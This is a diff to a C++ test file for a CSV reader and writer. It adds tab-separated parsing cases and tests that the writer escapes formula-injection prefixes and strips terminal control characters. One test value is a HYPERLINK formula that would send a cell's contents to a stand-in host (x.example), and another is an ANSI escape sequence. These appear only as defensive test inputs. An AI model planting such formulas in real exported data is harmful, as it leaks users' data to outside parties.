@@ -47,6 +47,21 @@ std::vector<QStringList> fieldsOnly(const std::vector<CsvRow>& rows)
     return fields;
 }
 
+// The rows as they come back from a file written of them: control characters other than tab and
+// line breaks as U+FFFD.
+std::vector<QStringList> asWritten(std::vector<QStringList> rows)
+{
+    for (QStringList& row : rows) {
+        for (QString& field : row) {
+            for (QChar& c : field) {
+                if (c.category() == QChar::Other_Control && c != u'\t' && c != u'\n')
+                    c = QChar::ReplacementCharacter;
+            }
+        }
+    }
+    return rows;
+}
+
 } // namespace
 
 TEST(CsvFile, ReadsRowsWithTheirFieldsAndStartingLines)
@@ -97,6 +112,23 @@ TEST(CsvFile, ReadsRowsWithTheirFieldsAndStartingLines)
         {"quoted empty fields make a row", "\"\"\n\"\",\"\"\n", {{1, {""}}, {2, {"", ""}}}},
         {"a quote inside an unquoted field is kept", "5\" disk,Zoë \"Z\"\n", {{1, {"5\" disk", "Zoë \"Z\""}}}},
         {"a second byte order mark is text", "\xEF\xBB\xBF\xEF\xBB\xBFx\n", {{1, {"\xEF\xBB\xBFx"}}}},
+        {"tab-separated",
+         "Name\tNotes\nSmith, John\tElder; 2nd\n",
+         {{1, {"Name", "Notes"}}, {2, {"Smith, John", "Elder; 2nd"}}}},
+        {"a tab between two fields decides before a later comma",
+         "Group 1\tAbel, Ann\n\tx\n",
+         {{1, {"Group 1", "Abel, Ann"}}, {2, {"", "x"}}}},
+        {"tab-separated fields lose their spaces, and empty ones count",
+         " a \t\t\"b\tc\" \t\n",
+         {{1, {"a", "", "b\tc", ""}}}},
+        {"tabs at the line's ends pad a comma-separated line", "\tSmith,John\t\n", {{1, {"Smith", "John"}}}},
+        {"a tab alone on the first line pads its one field",
+         "Name\t\nSmith\tJohn\n",
+         {{1, {"Name"}}, {2, {"Smith\tJohn"}}}},
+        {"an apostrophe guarding a formula is taken off",
+         "'=1+1,'+44,'-5,'@SUM(A1),\"'\tx\",\"'\ny\",''=x\n",
+         {{1, {"=1+1", "+44", "-5", "@SUM(A1)", "\tx", "\ny", "'=x"}}}},
+        {"other apostrophes stay", "'t Hart,O'Neill,'plain,',''\n", {{1, {"'t Hart", "O'Neill", "'plain", "'", "''"}}}},
         {"nothing at all", "", {}},
         {"only a byte order mark and line ends", "\xEF\xBB\xBF\r\n\n\r", {}},
     };
@@ -181,6 +213,35 @@ TEST(CsvFile, WritesCommaSeparatedUtf8WithCrLfAndQuotesOnlyWhereNeeded)
     EXPECT_EQ(WriteCsv({}), QByteArray());
 }
 
+TEST(CsvFile, WhatASpreadsheetWouldRunOrATerminalObeyIsNotWrittenRaw)
+{
+    struct Case {
+        QString field;
+        QByteArray written;
+    };
+    const Case cases[] = {
+        {QStringLiteral("=HYPERLINK(\"https://x.example/?\"&A1,\"Smith\")"),
+         "\"'=HYPERLINK(\"\"https://x.example/?\"\"&A1,\"\"Smith\"\")\""},
+        {QStringLiteral("+44 20"), "'+44 20"},
+        {QStringLiteral("-Smith"), "'-Smith"},
+        {QStringLiteral("@SUM(A1)"), "'@SUM(A1)"},
+        {QStringLiteral("\t=1"), "\"'\t=1\""},
+        {QStringLiteral("\r=1"), "\"'\n=1\""},
+        {QStringLiteral("'=1"), "''=1"},
+        {QStringLiteral("'t Hart"), "'t Hart"},
+        {QStringLiteral("Smith-Jones"), "Smith-Jones"},
+        {QStringLiteral("in\x1B[31mred"), "in\xEF\xBF\xBD[31mred"},
+        {QStringLiteral("bell\x07, del\x7F, next line\u0085"),
+         "\"bell\xEF\xBF\xBD, del\xEF\xBF\xBD, next line\xEF\xBF\xBD\""},
+        {QStringLiteral("\x01=1"), "\xEF\xBF\xBD=1"},
+        {QStringLiteral("tab\tinside"), "\"tab\tinside\""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.field.toStdString());
+        EXPECT_EQ(WriteCsv({{c.field}}), c.written + "\r\n");
+    }
+}
+
 TEST(CsvFile, WhatIsWrittenIsReadBackUnchanged)
 {
     const std::vector<QStringList> rows = {
@@ -196,6 +257,10 @@ TEST(CsvFile, WhatIsWrittenIsReadBackUnchanged)
         {QString::fromUtf8("Світлана"), QString::fromUtf8("عائشة")},
         {QStringLiteral(",")},
         {QStringLiteral(";")},
+        {QStringLiteral("=1+1"), QStringLiteral("+1"), QStringLiteral("-1"), QStringLiteral("@A1"),
+         QStringLiteral("\tx"), QStringLiteral("\nx")},
+        {QStringLiteral("'=1"), QStringLiteral("''-1"), QStringLiteral("'t Hart"), QStringLiteral("'"),
+         QStringLiteral("a\tb")},
         {QStringLiteral("last")},
     };
     CsvError error;
@@ -207,6 +272,9 @@ TEST(CsvFile, WhatIsWrittenIsReadBackUnchanged)
     const std::vector<QStringList> semicolonFirst = {{QStringLiteral("a;b")},
                                                      {QStringLiteral("c"), QStringLiteral("d")}};
     EXPECT_EQ(fieldsOnly(ReadCsv(WriteCsv(semicolonFirst), nullptr).value()), semicolonFirst);
+    // Nor one with a tab tab-separated.
+    const std::vector<QStringList> tabFirst = {{QStringLiteral("a\tb")}, {QStringLiteral("c"), QStringLiteral("d")}};
+    EXPECT_EQ(fieldsOnly(ReadCsv(WriteCsv(tabFirst), nullptr).value()), tabFirst);
 }
 
 TEST(CsvFile, ATenMegabyteFileIsReadWhole)
@@ -253,7 +321,7 @@ TEST(CsvFile, TheFuzzSeedsAndEveryFindingAreReadWithoutHarm)
             }
             const std::optional<std::vector<CsvRow>> again = ReadCsv(WriteCsv(fieldsOnly(*rows)), nullptr);
             ASSERT_TRUE(again.has_value());
-            EXPECT_EQ(fieldsOnly(*again), fieldsOnly(*rows));
+            EXPECT_EQ(fieldsOnly(*again), asWritten(fieldsOnly(*rows)));
         }
     }
     EXPECT_GT(files, 0) << "the seeds are in " FUZZ_DIR;
